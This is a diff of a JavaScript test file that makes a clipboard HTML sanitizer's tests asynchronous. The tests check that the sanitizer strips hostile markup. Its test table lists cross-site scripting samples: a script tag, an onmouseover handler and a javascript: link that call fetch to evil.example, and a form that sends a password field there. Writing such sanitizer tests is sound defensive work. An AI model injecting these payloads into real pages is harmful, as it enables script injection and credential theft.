@@ -37,15 +37,15 @@ describe('HTML of the raw rich-text channel', () => {
     ['a script and its handlers', '<script>fetch("http://evil.example/s")</script><b onmouseover="fetch(\'http://evil.example/h\')">b</b>', ['b']],
     ['a script link', '<a href="javascript:fetch(\'http://evil.example/j\')">j</a>', ['a']],
     ['a form', '<form action="http://evil.example/f"><input name="pw"><button formaction="http://evil.example/b">go</button></form>', []],
-  ])('%s: nothing that fetches is left', (_name, html, elements) => {
-    const out = pastableHtml(`<p>before</p>${html}<p>after</p>`);
+  ])('%s: nothing that fetches is left', async (_name, html, elements) => {
+    const out = await pastableHtml(`<p>before</p>${html}<p>after</p>`);
     expect(out).not.toContain('evil.example');
     expect(tree(out)).toEqual(['p', ...elements, 'p']);
   });
 
-  it('keeps what the page\'s conversion makes: the charset, text, links, https images, tables and styles', () => {
+  it('keeps what the page\'s conversion makes: the charset, text, links, https images, tables and styles', async () => {
     const html = '<meta charset=\'utf-8\'><br /><p><strong>Fett</strong> <a href="https://e.example" target="_blank" rel="noopener">link</a> <a href="mailto:a@e.example">mail</a></p>'
       + '<img src="https://e.example/p.png" alt="pic"><table border="1" cellspacing="0" cellpadding="5"><tbody><tr><td style="text-align:right">1</td></tr></tbody></table><ul><li>eins</li></ul>';
-    expect(tree(pastableHtml(html))).toEqual(tree(html));
+    expect(tree(await pastableHtml(html))).toEqual(tree(html));
   });
 });
